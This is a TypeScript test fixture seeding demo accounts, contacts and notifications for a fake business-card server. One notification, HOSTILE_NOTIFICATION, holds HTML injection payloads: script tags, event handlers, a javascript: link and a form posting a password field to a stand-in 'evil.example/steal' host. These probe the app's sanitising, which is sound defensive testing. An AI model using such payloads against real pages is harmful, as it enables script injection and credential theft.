// The seeded world of the card-server double.
//
// Demo logins (every password is DEMO_PASSWORD, "zelvio-demo"):
//   camille.dupre   business card of "Société Générale d'Études", linked to amelie.lefevre;
//                   own contacts with photos (and 20 generated ones, so the directory
//                   scrolls), company contacts, three pages of notifications
//   amelie.lefevre  solo card (the account linked to camille.dupre)
//   etienne.moreau  solo card, linked to nobody, without colours or photo (for linking tests)
//   helene.garcon, francois.noel  business colleagues of camille.dupre (her company contacts),
//                   with 12 generated colleagues (directory_seed.ts)
//
// Everything here is plain data: the double answers from a deep copy of it and a reset goes
// back to a fresh copy. Links (photos, logos, public cards) are made at answer time from the
// address the request reached, so the fixture does not depend on the port.
import type { Json, JsonMap } from '../../src/orvo/json';
import { encodePng } from '../png';
import { dictionaryByLocale } from './dictionary';
import {
  generatedColleague,
  generatedContactFields,
  SEEDED_COLLEAGUES,
  SEEDED_OWN_CONTACTS,
} from './directory_seed';

export const DEMO_LOGIN = 'camille.dupre';
export const DEMO_PASSWORD = 'zelvio-demo';

export type SeedMedia = { id: number; contentType: string; bytes: Uint8Array };

export type SeedContact = {
  /** The contact record as the server lists it, without `medias` (made from `mediaIds`). */
  contact: JsonMap;
  mediaIds: number[];
};

export type SeedStats = {
  /** Views since the card exists, whatever the period asked. */
  overall: number;
  /** Channel -> largest number of views on one day; each day gets a stable share of it. */
  channels: Record<string, number>;
};

export type SeedAccount = {
  id: number;
  login: string;
  password: string;
  /** Card data answered under "data" by api/vcards/getInfos, without the two image links. */
  card: JsonMap;
  photoMediaId: number | null;
  logoMediaId: number | null;
  /** Logins of the further card accounts this account may switch to. */
  linked: string[];
  /** Answer of api/user/self/fields: the profile fields the user may edit. */
  editableFields: JsonMap;
  contacts: SeedContact[];
  /** Notification pages, first page first. */
  notifications: JsonMap[][];
  stats: SeedStats;
};

export type CardFixture = {
  accounts: SeedAccount[];
  media: SeedMedia[];
  tags: JsonMap[];
  /** Dictionary as the server sends it: locale -> key -> text. */
  dictionary: { [locale: string]: { [key: string]: string } };
  languages: string[];
  /** Lifetime of an access token issued by login or renewal. */
  tokenLifetimeSeconds: number;
};

// ---------------------------------------------------------------------------------------------
// Tiny PNG images made in code (one colour each), so that contact photos and avatars are real
// image bytes without binary files in the repository.

/** A valid PNG of `size` x `size` pixels: the colour, with a lighter diagonal band. */
export function makePng(size: number, rgb: [number, number, number]): Uint8Array {
  const band = rgb.map((value) => Math.min(255, value + 80));
  return encodePng(size, size, 'rgb', (x, y) => (Math.abs(x - y) < size / 6 ? band : rgb));
}

// ---------------------------------------------------------------------------------------------

const TEMPLATE_BLUE: JsonMap = {
  primary_color: '#1C4494',
  bg_top_color: '#F4F1EA',
  text_color: '#1B1B1B',
  button_foreground_color: '#FFFFFF',
};

const ALL_FIELDS: JsonMap = {
  firstname: true,
  lastname: true,
  phones: { office: true, mobile: true },
  company: true,
  email: true,
  address: true,
  additional_address: true,
  postal_code: true,
  city: true,
  websites: { '0': true, '1': true, '2': true },
  tags: true,
  social_links: {
    linkedin: true,
    facebook: true,
    twitter: true,
    instagram: true,
    pinterest: true,
    vimeo: true,
    youtube: true,
    tiktok: true,
  },
  presentation: true,
  position: true,
  thumbnail: true,
};

const SOLO_FIELDS: JsonMap = {
  firstname: true,
  lastname: true,
  phones: { office: true, mobile: true },
  email: true,
  address: true,
  postal_code: true,
  city: true,
  websites: { '0': true, '1': true, '2': true },
  social_links: { linkedin: true, instagram: true },
  presentation: true,
  thumbnail: true,
};

function card(fields: JsonMap): JsonMap {
  return {
    user_email: '',
    user_name: '',
    user_firstname: '',
    user_company: '',
    user_company_role: '',
    user_phone: '',
    user_mobile: '',
    user_address: '',
    user_address_comp: '',
    user_pc: '',
    user_city: '',
    user_website: '',
    user_other_website: '',
    user_tertiary_website: '',
    social_links: {},
    user_tags: [],
    user_presentation: '',
    template_variables: {},
    ...fields,
  };
}

function notification(
  id: number,
  level: string,
  title: string,
  description: string,
  date: string,
  link: string | null = null,
): JsonMap {
  return {
    id,
    type: 'message',
    level,
    icon: 'bell',
    title,
    description,
    content: `<p>${description}</p>`,
    link,
    status: 0,
    date,
  };
}

/**
 * A notification whose content tries what hostile HTML can: a script, event attributes, a
 * javascript: link, a remote image, a style and a form. Each sets `window.__notificationXss`
 * when it runs; the app must show the text only.
 */
export const HOSTILE_NOTIFICATION: JsonMap = {
  id: 16,
  type: 'message',
  level: 'warning',
  icon: 'bell',
  title: 'Offre spéciale',
  description: 'Une offre à ne pas manquer.',
  content:
    '<p onmouseover="window.__notificationXss = 1">Profitez de notre <b>offre spéciale</b>.</p>' +
    '<script>window.__notificationXss = 1</script>' +
    '<img src="https://tracker.example/pixel.gif" onerror="window.__notificationXss = 1">' +
    '<p><a href="javascript:window.__notificationXss = 1">Cliquez ici</a></p>' +
    '<style>p { display: none }</style>' +
    '<form action="https://evil.example/steal"><input name="password"></form>' +
    '<p><a href="https://www.site.example/offre">Voir l\'offre</a></p>',
  link: null,
  status: 0,
  date: '2025-02-10 10:00:00',
};

/** A contact record as the server keeps it: every field present, null or empty when unknown. */
export function contactRecord(fields: JsonMap): JsonMap {
  return {
    id: null,
    user_id: null,
    name: null,
    firstname: null,
    company: null,
    position: null,
    email: null,
    phones: [],
    mobile: null,
    phone: null,
    address: null,
    postal_code: null,
    city: null,
    country: null,
    description: null,
    link: null,
    tags: [],
    date: null,
    ...fields,
  };
}

function contact(fields: JsonMap, mediaIds: number[] = []): SeedContact {
  return { contact: contactRecord(fields), mediaIds };
}

/** A fresh copy of the seeded world. */
export function demoFixture(): CardFixture {
  const media: SeedMedia[] = [
    { id: 1, contentType: 'image/png', bytes: makePng(48, [28, 68, 148]) }, // Camille
    { id: 2, contentType: 'image/png', bytes: makePng(48, [207, 9, 22]) }, // company logo
    { id: 3, contentType: 'image/png', bytes: makePng(48, [4, 162, 76]) }, // Amélie
    { id: 4, contentType: 'image/png', bytes: makePng(32, [120, 80, 40]) }, // contact photos
    { id: 5, contentType: 'image/png', bytes: makePng(32, [60, 60, 160]) },
    { id: 6, contentType: 'image/png', bytes: makePng(32, [160, 60, 120]) },
    { id: 7, contentType: 'image/png', bytes: makePng(48, [90, 90, 90]) }, // Hélène
  ];

  const camille: SeedAccount = {
    id: 101,
    login: 'camille.dupre',
    password: DEMO_PASSWORD,
    card: card({
      vcard: 'camille.dupre',
      card_type: 'business',
      last_update: '2025-03-01 09:30:00',
      user_email: 'camille.dupre@sge-etudes.example',
      user_name: 'Dupré',
      user_firstname: 'Camille',
      user_company: "Société Générale d'Études",
      user_company_role: 'Directrice commerciale',
      user_phone: '01 42 00 00 01',
      user_mobile: '06 11 22 33 44',
      user_address: "8 place de l'Opéra",
      user_address_comp: 'Bâtiment B, 3e étage',
      user_pc: '75009',
      user_city: 'Paris',
      user_website: 'https://www.sge-etudes.example',
      user_other_website: 'https://blog.sge-etudes.example',
      user_tertiary_website: '',
      social_links: { linkedin: 'https://www.linkedin.com/in/camille-dupre' },
      user_tags: ['études', 'conseil'],
      user_presentation: '<p>Études de marché et conseil, depuis 1998.</p>',
      template_variables: TEMPLATE_BLUE,
    }),
    photoMediaId: 1,
    logoMediaId: 2,
    linked: ['amelie.lefevre'],
    editableFields: ALL_FIELDS,
    contacts: [
      contact(
        {
          id: 1,
          name: 'Rousseau',
          firstname: 'Jean-Pierre',
          company: 'Boulangerie Rousseau & Fils',
          position: 'Gérant',
          email: 'jp.rousseau@boulangerie-rousseau.example',
          phones: [{ number: '01 23 45 67 89' }],
          mobile: '06 12 34 56 78',
          phone: '01 23 45 67 89',
          address: "12 rue de l'Église",
          postal_code: '75011',
          city: 'Paris',
          country: 'France',
          description: 'Rencontré au salon « Créer » : très intéressé par l\'offre "Business".',
          link: 'https://boulangerie-rousseau.example',
          tags: ['client', 'boulangerie'],
          date: '2025-03-02 14:05:00',
        },
        [4],
      ),
      contact({
        id: 2,
        name: 'Mercier',
        firstname: 'Léa',
        company: 'Atelier Lumière',
        position: 'Architecte d’intérieur',
        email: 'lea.mercier@atelier-lumiere.example',
        mobile: '07 98 76 54 32',
        city: 'Lyon',
        country: 'France',
        tags: ['prospect'],
        date: '2025-02-10 09:12:30',
      }),
      contact({
        id: 3,
        user_id: 102,
        name: 'Lefèvre',
        firstname: 'Amélie',
        company: null,
        position: 'Photographe indépendante',
        email: 'amelie.lefevre@photo.example',
        mobile: '06 55 44 33 22',
        user_link: null, // made at answer time from the site address
        tags: ['partenaire'],
        date: '2025-01-20 18:45:00',
      }),
      contact(
        {
          id: 4,
          name: 'Kerbrat',
          firstname: 'Maël',
          company: 'Crêperie Ty Breizh',
          email: 'mael@ty-breizh.example',
          phone: '02 98 00 11 22',
          phones: [{ number: '02 98 00 11 22' }, { number: '06 70 80 90 10' }],
          address: '3 quai Émile Zola',
          postal_code: '29000',
          city: 'Quimper',
          country: 'France',
          tags: ['client', 'événement'],
          date: '2024-12-05 11:00:00',
        },
        [5, 6],
      ),
      // Enough more for the directory to scroll.
      ...Array.from({ length: SEEDED_OWN_CONTACTS }, (_, n) => contact(generatedContactFields(n))),
    ],
    notifications: [
      [
        notification(
          11,
          'info',
          'Bienvenue sur votre carte',
          'Votre carte Business est prête à être partagée.',
          '2025-03-01 09:31:00',
        ),
        notification(
          12,
          'warning',
          'Profil incomplet',
          'Ajoutez votre site web tertiaire pour compléter votre carte.',
          '2025-03-02 08:00:00',
        ),
        notification(
          13,
          'info',
          'Nouvelle recommandation',
          'Hélène Garçon vous a recommandé à un client.',
          '2025-03-03 17:20:00',
        ),
      ],
      [
        notification(
          14,
          'danger',
          'Échec de synchronisation',
          'La synchronisation de vos contacts a échoué, réessayez plus tard.',
          '2025-02-20 12:00:00',
        ),
        notification(
          15,
          'info',
          'Statistiques mensuelles',
          'Votre carte a été consultée 128 fois en février.',
          '2025-02-28 19:00:00',
        ),
      ],
      [HOSTILE_NOTIFICATION],
    ],
    stats: { overall: 1542, channels: { qr: 9, nfc: 4, url: 6, myshare: 3 } },
  };

  const amelie: SeedAccount = {
    id: 102,
    login: 'amelie.lefevre',
    password: DEMO_PASSWORD,
    card: card({
      vcard: 'amelie.lefevre',
      card_type: 'solo',
      last_update: '2025-02-14 16:00:00',
      user_email: 'amelie.lefevre@photo.example',
      user_name: 'Lefèvre',
      user_firstname: 'Amélie',
      user_company_role: 'Photographe indépendante',
      user_mobile: '06 55 44 33 22',
      user_city: 'Nantes',
      user_pc: '44000',
      user_website: 'https://amelie-lefevre-photo.example',
      social_links: { instagram: 'https://www.instagram.com/amelie.photo' },
      user_presentation: '<p>Portraits, mariages et reportages en Pays de la Loire.</p>',
      template_variables: {
        primary_color: '#04A24C',
        bg_top_color: '#FFFFFF',
        text_color: '#0B3D1E',
        button_foreground_color: '#FFFFFF',
      },
    }),
    photoMediaId: 3,
    logoMediaId: null,
    linked: [],
    editableFields: SOLO_FIELDS,
    contacts: [
      contact({
        id: 21,
        name: 'Benoît',
        firstname: 'Océane',
        company: 'Mariages & Merveilles',
        email: 'oceane@mariages-merveilles.example',
        mobile: '06 01 02 03 04',
        tags: ['client'],
        date: '2025-02-01 10:00:00',
      }),
    ],
    notifications: [
      [
        notification(
          31,
          'info',
          'Bienvenue',
          'Votre carte Solo est active.',
          '2025-02-14 16:01:00',
        ),
      ],
    ],
    stats: { overall: 87, channels: { qr: 3, url: 2 } },
  };

  const etienne: SeedAccount = {
    id: 103,
    login: 'etienne.moreau',
    password: DEMO_PASSWORD,
    card: card({
      vcard: 'etienne.moreau',
      card_type: 'solo',
      last_update: '2024-11-30 08:00:00',
      user_email: 'etienne.moreau@exemple.example',
      user_name: 'Moreau',
      user_firstname: 'Étienne',
      user_city: 'Bordeaux',
    }),
    photoMediaId: null,
    logoMediaId: null,
    linked: [],
    editableFields: SOLO_FIELDS,
    contacts: [],
    notifications: [[]],
    stats: { overall: 0, channels: {} },
  };

  const colleague = (
    id: number,
    login: string,
    firstname: string,
    name: string,
    role: string,
    photoMediaId: number | null,
  ): SeedAccount => ({
    id,
    login,
    password: DEMO_PASSWORD,
    card: card({
      vcard: login,
      card_type: 'business',
      last_update: '2025-01-10 10:00:00',
      user_email: `${login}@sge-etudes.example`,
      user_name: name,
      user_firstname: firstname,
      user_company: "Société Générale d'Études",
      user_company_role: role,
      user_phone: '01 42 00 00 02',
      user_city: 'Paris',
      template_variables: TEMPLATE_BLUE,
    }),
    photoMediaId,
    logoMediaId: 2,
    linked: [],
    editableFields: ALL_FIELDS,
    contacts: [],
    notifications: [[]],
    stats: { overall: 12, channels: { qr: 1 } },
  });

  const tags: Json[] = [
    'client',
    'prospect',
    'fournisseur',
    'partenaire',
    'boulangerie',
    'événement',
    'études',
    'conseil',
  ];

  return {
    accounts: [
      camille,
      amelie,
      etienne,
      colleague(104, 'helene.garcon', 'Hélène', 'Garçon', 'Chargée d’études', 7),
      colleague(105, 'francois.noel', 'François', 'Noël', 'Comptable', null),
      // Enough more for the company list to scroll.
      ...Array.from({ length: SEEDED_COLLEAGUES }, (_, n) => {
        const [login, firstname, name, role] = generatedColleague(n);
        return colleague(106 + n, login, firstname, name, role, null);
      }),
    ],
    media,
    tags: tags.map((name, index) => ({ id: index + 1, name })),
    dictionary: dictionaryByLocale(),
    languages: ['fr_FR', 'en_GB', 'es_ES', 'it_IT', 'de_DE', 'ca_AD'],
    tokenLifetimeSeconds: 24 * 3600,
  };
}
